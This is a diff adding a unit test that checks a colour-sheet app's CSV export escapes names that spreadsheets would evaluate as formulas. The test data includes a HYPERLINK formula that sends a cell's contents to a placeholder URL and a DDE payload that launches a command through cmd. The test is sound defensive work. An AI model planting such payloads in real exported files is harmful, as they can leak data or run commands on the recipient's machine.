@@ -59,6 +59,8 @@ private slots:
     void openingReportsWhatItCouldNotUse();
     void openingKeepsAtMostTheSheetsColours();
     void csvIsTintavoMixCsv();
+    void csvNamesAreNeverFormulas_data();
+    void csvNamesAreNeverFormulas();
     void paintLines_data();
     void paintLines();
     void pageGrid_data();
@@ -363,6 +365,34 @@ void TestSheetModel::csvIsTintavoMixCsv() {
     // At another quality the parts follow it.
     const QByteArray at100 = QByteArray::fromStdString(workspace::SheetCsv(sheet, 100));
     QVERIFY2(at100.contains("\"Storm grey\",#808080,128,128,128,100,,,,,16.6,false,50\r\n"), at100);
+}
+
+// A name that a spreadsheet would evaluate is exported as text: an apostrophe first, inside
+// its quotes. The sheet's own rules apply first (spaces and tabs at the start go).
+void TestSheetModel::csvNamesAreNeverFormulas_data() {
+    QTest::addColumn<QString>("name");
+    QTest::addColumn<QByteArray>("field");
+    QTest::newRow("a link")
+        << R"x(=HYPERLINK("http://example.invalid/?x="&A1,"click"))x"
+        << QByteArray(R"x("'=HYPERLINK(""http://example.invalid/?x=""&A1,""click"")")x");
+    QTest::newRow("a command") << "=cmd|' /C calc'!A0" << QByteArray(R"x("'=cmd|' /C calc'!A0")x");
+    QTest::newRow("plus") << "+1+2" << QByteArray(R"x("'+1+2")x");
+    QTest::newRow("minus") << "-3+4" << QByteArray(R"x("'-3+4")x");
+    QTest::newRow("at") << "@SUM(A1:A2)" << QByteArray(R"x("'@SUM(A1:A2)")x");
+    QTest::newRow("after a tab and spaces") << "\t  =1+1" << QByteArray(R"x("'=1+1")x");
+    QTest::newRow("a sign alone") << "-" << QByteArray(R"x("-")x");
+    QTest::newRow("later in the name") << "Cost=1" << QByteArray(R"x("Cost=1")x");
+    QTest::newRow("an apostrophe of its own") << "'quoted" << QByteArray(R"x("'quoted")x");
+}
+
+void TestSheetModel::csvNamesAreNeverFormulas() {
+    QFETCH(QString, name);
+    QFETCH(QByteArray, field);
+    Sheet sheet;
+    sheet.Add(TColor::FromRgb(255, 128, 0), name.toStdString());
+    const QByteArray csv = QByteArray::fromStdString(workspace::SheetCsv(sheet, 10));
+    QCOMPARE(csv.mid(csv.indexOf("\r\n") + 2),
+             field + ",#FF8000,255,128,0,10,red,5,yellow,5,,false,\r\n");
 }
 
 void TestSheetModel::paintLines_data() {
